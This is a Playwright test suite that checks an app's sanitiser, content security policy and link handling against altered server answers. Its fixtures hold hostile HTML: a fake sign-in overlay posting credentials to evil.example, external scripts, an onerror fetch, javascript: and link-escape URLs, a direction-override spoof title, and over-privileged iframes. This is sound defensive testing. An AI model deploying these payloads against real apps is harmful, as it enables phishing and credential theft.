/*
 * Runs browser journeys in which the app is fed altered server answers, then checks what reaches
 * the screen, the network and the list of open windows. Route handlers fetch the reference
 * server's real answer, change parts of it and pass it on, so the app goes through its usual
 * loading path. One stack serves the whole suite, while a case opens its own context on it and
 * leaves it in a shared variable for clean-up. Order matters throughout: routes go in before the
 * reload or tap that asks for the data, and recorded policy violations are emptied before the
 * accessibility check, which accepts none.
 */
import assert from 'node:assert/strict';
import { after, afterEach, before, describe, it } from 'node:test';
import { BrowserContext, Page, Route } from 'playwright-core';
import {
  Stack,
  expectAccessible,
  openApp,
  policyViolations,
  skipTourIfShown,
  startStack,
} from './harness';

// What a hostile server could put in a message or bulletin body: a working fake sign-in screen
// over the app, outside style sheets and scripts, and frames with more rights than a player needs.
const HOSTILE_BODY = `
<p>Your session has expired.</p>
<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="ion-page overlay">
  <form action="https://evil.example/steal" method="post">
    <label>Service number <input name="user" autofocus></label>
    <input type="password" name="pw"><select name="s"><option>1</option></select>
    <textarea name="t"></textarea><button type="submit">Sign in</button>
  </form>
</div>
<dialog open><p>Enter your PIN</p><input name="pin"></dialog>
<div popover="auto" id="pop">Popover</div>
<link rel="stylesheet" href="https://evil.example/a.css">
<style>ion-tab-bar{display:none}</style>
<script src="https://evil.example/x.js"></script>
<img src="https://pictures.example/photo.jpg" alt="A picture from elsewhere">
<img src="x" onerror="fetch('https://evil.example/onerror')" alt="broken">
<svg><style>*{opacity:0}</style><rect width="10" height="10" style="position:fixed"></rect></svg>
<iframe src="https://evil.example/frame"></iframe>
<iframe src="https://www.youtube.com/embed/abcdefghijk" title="Player"
  allow="camera; microphone; geolocation" sandbox="allow-top-navigation allow-forms"></iframe>
<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/e.swf">
<video src="https://evil.example/v.mp4" autoplay></video>
<a href="https://elsewhere.example/" ping="https://evil.example/ping">An outside link</a>
<a href="javascript:alert(1)">A script link</a>
<div id="app-splash">SESSION EXPIRED · CALL 1-900-555-0100</div>
`;

// Links of every form a body could use to leave the app, and what a tap on each must do: open
// the address in a new window (the in-app browser on a device), or nothing at all.
const LEAVING_LINKS: readonly { text: string; href: string; opens: string | null }[] = [
  {
    text: 'Plain web link',
    href: 'https://elsewhere.example/a',
    opens: 'https://elsewhere.example/a',
  },
  {
    text: 'Top frame link',
    href: 'https://elsewhere.example/top" target="_top',
    opens: 'https://elsewhere.example/top',
  },
  {
    text: 'New window link',
    href: 'https://elsewhere.example/new" target="_blank',
    opens: 'https://elsewhere.example/new',
  },
  { text: 'Protocol-relative link', href: '//evil.example/p', opens: 'http://evil.example/p' },
  { text: 'Backslash link', href: '\\\\evil.example/b', opens: 'http://evil.example/b' },
  { text: 'Tab link', href: '/&#9;/evil.example/t', opens: 'http://evil.example/t' },
  {
    text: 'Look-alike link',
    href: 'https://varn.example.evil.example/l',
    opens: 'https://varn.example.evil.example/l',
  },
  { text: 'Data link', href: 'data:text/html,<b>x</b>', opens: null },
];

const LINKS_BODY =
  '<p>Links ahead.</p>' +
  LEAVING_LINKS.map(({ text, href }) => `<p><a href="${href}">${text}</a></p>`).join('') +
  '<p><img src="https://pictures.example/map.png" usemap="#m" alt="Map" width="200" height="40">' +
  '<map name="m"><area shape="rect" coords="0,0,200,40" href="https://evil.example/area" alt="Area link"></map></p>' +
  '<p><a href="/tabs/tab-resources">In-app link</a></p>';

// A title that turns its writing around, and one long unbroken word after it.
const SPOOFED_TITLE = '\u202Efdp.kcehc ' + 'W'.repeat(3000);

/**
 * Walks parsed JSON and changes it in place, so callers send on the same object. A record is
 * recognised by its post_content key at any depth, whether it sits in a list or stands alone;
 * strings, numbers and null end the walk.
 */
function withBody(value: unknown, body: string, title?: string): void {
  if (Array.isArray(value)) value.forEach((item) => withBody(item, body, title));
  else if (value && typeof value === 'object') {
    const record = value as Record<string, unknown>;
    if ('post_content' in record) {
      record['post_content'] = body;
      // Leaving the title out keeps the server's own; an empty string would still replace it.
      if (title !== undefined) record['post_title'] = title;
    }
    Object.values(record).forEach((item) => withBody(item, body, title));
  }
}

/**
 * Serves two checks: the hosts that the policy's frame-src may name, and the hosts a frame may
 * load a document from. Both compare whole host names, so a further subdomain needs its own entry.
 */
const PLAYER_HOSTS = [
  'm.youtube.com',
  'youtube-nocookie.com',
  'www.youtube.com',
  'youtube.com',
  'www.youtube-nocookie.com',
  'player.vimeo.com',
];

/**
 * One recorded request. The type is Playwright's resource type: a picture is "image" and a page
 * loaded in a frame is "document", which is what the later filter relies on.
 */
interface SeenRequest {
  host: string;
  type: string;
  url: string;
}

/** Every request the pages of a context make to a host other than the app's own. */
function watchOutsideRequests(context: BrowserContext, baseURL: string): SeenRequest[] {
  const own = new URL(baseURL).host;
  const seen: SeenRequest[] = [];
  context.on('request', (request) => {
    const url = new URL(request.url());
    // Addresses such as data: and blob: never leave the browser, so they are not recorded.
    if (!url.protocol.startsWith('http') || url.host === own) return;
    seen.push({ host: url.host, type: request.resourceType(), url: request.url() });
  });
  // The caller gets the live array: the listener keeps adding to it, so it must be read after the
  // last step of interest. Requests made before this call are missing from it.
  return seen;
}

/** Outside hosts are not reachable from the test machine: answer them at once instead. */
async function stubOutsideHosts(context: BrowserContext, baseURL: string): Promise<void> {
  // Playwright tries the newest matching route first, so a route added after this one can give
  // chosen outside hosts another answer. The links journey depends on that.
  const own = new URL(baseURL).host;
  await context.route(
    (url) => url.protocol.startsWith('http') && url.host !== own,
    (route) => route.fulfill({ status: 204, body: '' }),
  );
}

/**
 * Same in-place walk as withBody, but it keeps the original title and adds a mark to it, and it
 * also plants a video. A title that is missing or not a string is left as it was.
 */
function makeHostile(value: unknown): void {
  if (Array.isArray(value)) value.forEach(makeHostile);
  else if (value && typeof value === 'object') {
    const record = value as Record<string, unknown>;
    if ('post_content' in record) {
      record['post_content'] = HOSTILE_BODY;
      // Lets a journey tell the altered feed from the saved one, which shows first.
      if (typeof record['post_title'] === 'string') record['post_title'] += ' (altered)';
      // The message journey later opens the video viewer, so each altered record gets a YouTube
      // video whatever the server's own data holds.
      record['video_id'] = 'abcdefghijk';
      record['video_source'] = 'youtube';
    }
    Object.values(record).forEach(makeHostile);
  }
}

/**
 * Only the JSON body is replaced; status and headers come from the real response, so the app sees
 * an otherwise ordinary answer.
 */
async function hostileFeed(route: Route): Promise<void> {
  const response = await route.fetch();
  const document = (await response.json()) as unknown;
  makeHostile(document);
  await route.fulfill({ response, json: document });
}

/**
 * Unlike the feed, a bulletin keeps its own body and the hostile markup is added after it. A null
 * or absent body counts as empty, which keeps the word "undefined" or "null" out of the page.
 */
async function hostileBulletin(route: Route): Promise<void> {
  const response = await route.fetch();
  const page = JSON.parse(await response.text()) as Record<string, unknown>;
  page['body'] = `${String(page['body'] ?? '')}${HOSTILE_BODY}`;
  await route.fulfill({ response, body: JSON.stringify(page) });
}

/** What of the hostile body made it onto the screen. */
async function whatTheBodyDraws(page: Page, body: string) {
  // The callback runs inside the page, so it can use only what the page has and must return plain
  // data. The locator is strict: a selector matching two elements fails here rather than measuring
  // the wrong one.
  return page.locator(body).evaluate((root) => {
    // Covers the descendants but not the body element itself, so the app's own styling of that
    // container is not counted. Positions are read as computed, which also catches one set by a
    // style sheet.
    const all = [...root.querySelectorAll('*')];
    return {
      controls: root.querySelectorAll(
        'form, input, button, select, textarea, dialog, [popover], object, embed, video',
      ).length,
      placed: all
        .map((el) => getComputedStyle(el).position)
        .filter((p) => p === 'fixed' || p === 'absolute' || p === 'sticky').length,
      styled: root.querySelectorAll('[style], style, link').length,
      frames: [...root.querySelectorAll('iframe')].map((frame) => ({
        src: frame.getAttribute('src'),
        sandbox: frame.getAttribute('sandbox'),
        allow: frame.getAttribute('allow'),
      })),
      scriptLinks: [...root.querySelectorAll('a')].filter((a) =>
        (a.getAttribute('href') ?? '').startsWith('javascript:'),
      ).length,
      // A style sheet in the body would hide the app's own tab bar.
      tabBarShown: getComputedStyle(document.querySelector('ion-tab-bar')!).display !== 'none',
    };
  });
}

/**
 * Chromium reports the body's inline handlers while the sanitiser parses it in its detached
 * document, although none is ever run there; anything else the policy refused is a fault.
 */
async function expectOnlyRefusedHandlers(page: Page): Promise<void> {
  // Entries have the form "directive blocked-address", as the harness records them. The comparison
  // is exact, so an inline script element, reported as "script-src-elem inline", is still a
  // failure.
  const refused = await policyViolations(page);
  assert.deepEqual(
    refused.filter((violation) => violation !== 'script-src-attr inline'),
    [],
  );
  // Emptying the list is needed because expectAccessible asserts that it is empty. Call this
  // helper first, or the tolerated handler reports would fail that check.
  await page.evaluate(
    () => ((globalThis as { __policyViolations?: string[] }).__policyViolations = []),
  );
}

/**
 * Takes the counts from whatTheBodyDraws. Zeros also come from a body that has not been drawn yet,
 * so wait for its text before measuring.
 */
function assertDrawsNothingHostile(drawn: Awaited<ReturnType<typeof whatTheBodyDraws>>): void {
  assert.equal(drawn.controls, 0, 'form controls, dialogs or media in the body');
  assert.equal(drawn.placed, 0, 'positioned elements in the body');
  assert.equal(drawn.styled, 0, 'styles in the body');
  assert.equal(drawn.scriptLinks, 0, 'script links in the body');
  assert.equal(drawn.tabBarShown, true, 'the body hid the tab bar');
  // The hostile body holds two frames and exactly one may remain. Its own sandbox,
  // "allow-top-navigation allow-forms", must have been replaced by the fixed list, and its request
  // for camera, microphone and location must be gone.
  assert.deepEqual(drawn.frames, [
    {
      src: 'https://www.youtube.com/embed/abcdefghijk',
      sandbox: 'allow-scripts allow-same-origin allow-presentation',
      allow: null,
    },
  ]);
}

function assertOnlyPicturesAndPlayers(seen: SeenRequest[]): void {
  const other = seen.filter(
    (request) =>
      request.type !== 'image' &&
      !(request.type === 'document' && PLAYER_HOSTS.includes(request.host)),
  );
  assert.deepEqual(other, [], 'requests to outside hosts other than pictures and players');
}

// The server and browser are started once for all cases; storage is separate because each case
// opens a new context.
describe('hostile content', () => {
  let stack: Stack;
  let context: BrowserContext | undefined;
  before(async () => (stack = await startStack()));
  after(async () => stack.close());
  // each case opens its own context; close it even when the case fails
  afterEach(async () => {
    await context?.close();
    // Cleared so that a later case failing before it has a context does not close this one a
    // second time.
    context = undefined;
  });

  it('the app page carries the policy, and the page enforces it', async () => {
    const opened = await openApp(stack);
    context = opened.context;
    const page = opened.page;
    const policy =
      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ??
      '';
    // Turns the policy text into a lookup from directive to sources: "default-src 'self'" becomes
    // the key default-src with the list ["'self'"]. The quotes stay part of a source, which is why
    // the expected values below carry them.
    const directives = new Map(
      policy
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .map(([name, ...values]) => [name, values] as const),
    );
    assert.deepEqual(directives.get('default-src'), ["'self'"]);
    // Besides its own files, only the page's one inline script (first-frame theme and
    // language) runs, admitted by its hash.
    const inlineHashes = await page.evaluate(async () => {
      const hashes: string[] = [];
      for (const script of document.querySelectorAll('script:not([src])')) {
        // A policy hash is the base64 form of the SHA-256 of the script's exact text, so a single
        // changed space gives another value. Computing it from the served page means an edited
        // inline script needs no change here, as long as the policy was updated with it.
        const bytes = new TextEncoder().encode(script.textContent ?? '');
        const digest = new Uint8Array(await crypto.subtle.digest('SHA-256', bytes));
        hashes.push(`'sha256-${btoa(String.fromCharCode(...digest))}'`);
      }
      return hashes;
    });
    assert.equal(inlineHashes.length, 1);
    // The comparison is strict on content and order: an additional source, such as one allowing
    // all inline scripts, fails it.
    assert.deepEqual(directives.get('script-src'), [
      "'self'",
      "'wasm-unsafe-eval'",
      ...inlineHashes,
    ]);
    assert.deepEqual(directives.get('object-src'), ["'none'"]);
    assert.deepEqual(directives.get('base-uri'), ["'self'"]);
    assert.deepEqual(directives.get('form-action'), ["'none'"]);
    // A missing frame-src gives undefined and fails. A keyword such as 'self' is not an address,
    // so the URL constructor throws and the case fails as well.
    assert.ok(
      directives.get('frame-src')?.every((source) => PLAYER_HOSTS.includes(new URL(source).host)),
      'frames other than the players are allowed',
    );
    assert.equal(await page.locator('[onload], [onerror], [onclick]').count(), 0);

    // An inline script, as an injection would add it, is refused and reported.
    await page.evaluate(() => {
      // Added only after the inline scripts were counted and hashed; earlier, it would have become
      // a second entry in that list.
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.append(script);
    });
    // The browser reports a violation through an event that may come after the script is appended,
    // so the list is polled until it has an entry. This case ends without expectAccessible, since
    // the list is deliberately not empty.
    await page.waitForFunction(
      () => ((globalThis as { __policyViolations?: string[] }).__policyViolations ?? []).length,
    );
    assert.equal(
      await page.evaluate(() => (window as { __injected?: boolean }).__injected ?? false),
      false,
    );
    assert.match((await policyViolations(page)).join(), /script-src/);
  });

  for (const locale of ['en-CA', 'fr-CA']) {
    it(`a hostile message body (${locale}) draws no form and no overlay, and its player stays boxed`, async () => {
      const opened = await openApp(stack, { locale });
      context = opened.context;
      const page = opened.page;
      // Stubbing and recording start before the reload, so everything the altered feed causes is
      // both answered and seen.
      await stubOutsideHosts(context, stack.baseURL);
      const seen = watchOutsideRequests(context, stack.baseURL);
      // The feed and the single-message lookup are both altered, so whichever of them supplies the
      // detail screen, it carries the hostile body.
      await context.route('**/api/v5/alerts/*.json', hostileFeed);
      await context.route('**/api/v5/alerts/getById.php*', hostileFeed);
      // the home tab has already loaded the feed: start again with the hostile one
      await page.reload();
      await skipTourIfShown(page);

      await page.locator('#tab-button-tab-voice').tap();
      await page.waitForURL('**/tabs/tab-voice');
      const firstCard = page.locator('app-tab-voice-page .voice-card').first();
      await firstCard.waitFor({ state: 'visible' });
      // The saved feed of the first visit shows first; open a message of the altered answer.
      await page.waitForFunction(() =>
        document
          .querySelector('app-tab-voice-page .voice-card .title')
          ?.textContent?.includes('(altered)'),
      );
      // The locator is resolved again at the tap, so it hits the card now on screen, not the one
      // found before the altered answer arrived.
      await firstCard.tap();
      await page.waitForURL('**/voice-detail/*');
      const body = 'app-voice-detail-page .body';
      // This harmless paragraph proves that the body was drawn. Without the wait, the zero counts
      // that follow would also hold for an empty screen.
      await page.locator(body).getByText('Your session has expired.').waitFor();

      assertDrawsNothingHostile(await whatTheBodyDraws(page, body));
      // Must stand between drawing the body and the accessibility check, because it clears the
      // handler reports the body caused.
      await expectOnlyRefusedHandlers(page);
      await expectAccessible(page, `message detail with a hostile body (${locale})`);

      // The media viewer's player, under the same policy.
      await page
        .locator('app-voice-detail-page')
        .getByRole('button', { name: locale === 'en-CA' ? 'Open Video' : 'Ouvrir la vidéo' })
        .first()
        .tap();
      // Being attached is enough here, as only the frame's attributes are read. The viewer's
      // sandbox allows pointer lock, which the frame inside the body does not get.
      const player = page.locator('ion-modal app-voice-modal-page iframe');
      await player.waitFor({ state: 'attached' });
      assert.equal(
        await player.getAttribute('sandbox'),
        'allow-scripts allow-pointer-lock allow-same-origin allow-presentation',
      );
      await expectAccessible(page, `video viewer (${locale})`);
      await page
        .locator('ion-modal')
        .getByRole('button', { name: locale === 'en-CA' ? 'Close' : 'Fermer' })
        .tap();
      await page.locator('ion-modal').waitFor({ state: 'detached' });

      // Checked at the end so that it covers both the message body and the video viewer.
      assertOnlyPicturesAndPlayers(seen);
      // Guards the check above against passing because nothing was requested at all, and shows
      // that outside pictures are still loaded.
      assert.ok(
        seen.some((request) => request.host === 'pictures.example'),
        'the outside picture was not asked for',
      );
    });
  }

  it('links in a message body never take the app away', async () => {
    const opened = await openApp(stack);
    context = opened.context;
    const page = opened.page;
    // The 204 answer carries no document, so a window sent to such an address would not arrive
    // there. The later route therefore gives the elsewhere and evil hosts a small page, while
    // pictures.example keeps the 204.
    await stubOutsideHosts(context, stack.baseURL);
    const linksFeed = async (route: Route) => {
      const response = await route.fetch();
      const document = (await response.json()) as unknown;
      withBody(document, LINKS_BODY, SPOOFED_TITLE);
      await route.fulfill({ response, json: document });
    };
    await context.route('**/api/v5/alerts/*.json', linksFeed);
    await context.route('**/api/v5/alerts/getById.php*', linksFeed);
    await page.reload();
    await skipTourIfShown(page);
    // Outside pages answer at once, so each window the app opens shows its address.
    await context.route(
      (url) => /(^|\.)(elsewhere|evil)\.example$/.test(url.hostname),
      (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>x</title>' }),
    );
    const windows: string[] = [];
    // Counts every window opened by the app page, expected or not, and is compared with the
    // expected number at the very end.
    let popups = 0;
    // Windows the app page opens (the accessibility checks open pages of their own).
    context.on('page', (popup) => void popup.opener().then((by) => by === page && popups++));
    // Call this before the tap: it starts listening at once, and a window opened earlier would be
    // missed. The window is closed after its address is noted, so the next wait begins with none
    // left over.
    const windowFor = async (url: string) => {
      const popup = await context!.waitForEvent('page', { timeout: 10_000 });
      await popup.waitForURL(url, { timeout: 10_000 });
      windows.push(popup.url());
      await popup.close();
    };

    await page.locator('#tab-button-tab-voice').tap();
    await page.waitForURL('**/tabs/tab-voice');
    const firstCard = page.locator('app-tab-voice-page .voice-card').first();
    await firstCard.waitFor({ state: 'visible' });
    // The saved feed of the first visit shows first; the altered answer then replaces it.
    await page.waitForFunction(() =>
      document
        .querySelector('app-tab-voice-page .voice-card .title')
        ?.textContent?.includes('kcehc'),
    );
    // The spoofing title reads as written, and its long word wraps and stops after some lines.
    const card = await firstCard.evaluate((element) => ({
      height: element.getBoundingClientRect().height,
      overflows: element.scrollWidth > element.clientWidth + 1,
      title: element.querySelector('.title')?.textContent ?? '',
    }));
    // Covers the Unicode embedding, override and isolate controls, not just the U+202E used in the
    // title.
    assert.ok(
      !/[\u202A-\u202E\u2066-\u2069]/.test(card.title),
      'a direction override in the title',
    );
    // The override is the title's first character, so this start is reached only if it was removed
    // without leaving a substitute. The message shows 20 characters rather than the 3000-letter
    // word.
    assert.ok(card.title.startsWith('fdp.kcehc'), card.title.slice(0, 20));
    // The screen is 844 px high, so a card must stay below about half of it however long its title
    // is.
    assert.ok(card.height < 400, `a card ${card.height} px tall`);
    assert.equal(card.overflows, false, 'the long word runs out of its card');
    await expectAccessible(page, 'messages with a long spoofing title');

    await firstCard.tap();
    await page.waitForURL('**/voice-detail/*');
    // Kept as the reference for every link that follows: the app page's address must still equal
    // it after each tap.
    const detail = page.url();
    const body = page.locator('app-voice-detail-page .body');
    await body.getByText('Links ahead.').waitFor();
    await expectAccessible(page, 'message detail with leaving links');

    const expected: string[] = [];
    for (const { text, opens } of LEAVING_LINKS) {
      // Listening begins before the tap. The data link expects no window and nothing is waited
      // for; one that opened anyway would show up in the final count.
      const window = opens ? windowFor(opens) : null;
      await body.getByText(text, { exact: true }).tap();
      if (opens) {
        // Replaces a bare time-out with the name of the link that failed.
        await window?.catch((error: Error) =>
          assert.fail(`${text} opened no window: ${error.message}`),
        );
        expected.push(opens);
      }
      // The app is still here, on the same screen.
      assert.equal(page.url(), detail, `${text} took the app away`);
      await body.getByText('Links ahead.').waitFor();
    }
    const area = windowFor('https://evil.example/area');
    // The point 20,20 lies inside the map's 0,0,200,40 rectangle, so the tap lands on the area and
    // not on the plain picture.
    await body.locator('img[usemap]').tap({ position: { x: 20, y: 20 } });
    await area;
    expected.push('https://evil.example/area');
    assert.equal(page.url(), detail, 'the map area took the app away');
    // Sorted copies make the order irrelevant while duplicates still count: seven links plus the
    // area give eight addresses.
    assert.deepEqual([...windows].sort(), [...expected].sort());

    // Comes last because it does leave the detail screen, in the same window, as an in-app link
    // should.
    await body.getByText('In-app link', { exact: true }).tap();
    await page.waitForURL('**/tabs/tab-resources');
    await page.locator('app-tab-resources-page .category-card').first().waitFor();
    // Eight windows are expected. A ninth, from the data link or the in-app link, would fail here
    // even though no step waited for it.
    assert.equal(popups, expected.length, 'a link opened a window it should not have');
  });

  it('a remote configuration cannot switch requests off or move them to another host', async () => {
    const opened = await openApp(stack, {
      prepare: async (context) => {
        // Registered through prepare so that the configuration is already altered when the app
        // first loads; a route added after openApp would be too late for that request.
        await context.route('**/varn-config.json', async (route) => {
          const response = await route.fetch();
          const document = (await response.json()) as Record<string, unknown>;
          await route.fulfill({
            response,
            json: {
              ...document,
              timeout: 1e308,
              resources: { ip: new URL(stack.baseURL).origin, path: '.evil.example/r.json' },
            },
          });
        });
      },
    });
    context = opened.context;
    const page = opened.page;
    await stubOutsideHosts(context, stack.baseURL);
    const seen = watchOutsideRequests(context, stack.baseURL);
    // The feed still loads with a time-out no request could use.
    await page.locator('#tab-button-tab-voice').tap();
    // The time-out of 1e308 is still a finite number and survives JSON, where Infinity would turn
    // into null. Handed to a browser timer as it is, it would overflow and fire at once, so cards
    // appearing shows that requests are not being cut off.
    await page.locator('app-tab-voice-page .voice-card').first().waitFor({ state: 'visible' });
    // The resources document comes from its built-in address, not from the moved one.
    await page.locator('#tab-button-tab-resources').tap();
    await page.locator('app-tab-resources-page .category-card').first().waitFor();
    assert.deepEqual(
      seen.filter((request) => request.type !== 'image'),
      [],
      'requests to another host',
    );
    await expectAccessible(page, 'resources after a hostile configuration');
  });

  it('a hostile bulletin body (fr-CA) draws no form and no overlay', async () => {
    const opened = await openApp(stack, { locale: 'fr-CA' });
    context = opened.context;
    const page = opened.page;
    await stubOutsideHosts(context, stack.baseURL);
    const seen = watchOutsideRequests(context, stack.baseURL);
    // In place before the bulletin tab is opened, so this journey needs no reload.
    await context.route('**/korvals/page.php*', hostileBulletin);

    await page.locator('#tab-button-tab-korvals').tap();
    await page.waitForURL('**/tabs/tab-korvals');
    const first = page.locator('app-tab-korvals-page app-korval-group').first();
    await first.waitFor({ state: 'visible' });
    await first.locator('.korval-group').tap();
    await page.waitForURL('**/korvals-detail/**');
    const body = 'app-korvals-detail-page .korval-body';
    // The bulletin's own text comes first in the body, so the wait is for the added sentence,
    // which proves that the altered part was drawn.
    await page.locator(body).getByText('Your session has expired.').waitFor();

    assertDrawsNothingHostile(await whatTheBodyDraws(page, body));
    await expectOnlyRefusedHandlers(page);
    await expectAccessible(page, 'bulletin detail with a hostile body (fr)');
    // Read last, so it includes whatever the drawn body asked for up to the end of the
    // accessibility check.
    assertOnlyPicturesAndPlayers(seen);
  });
});
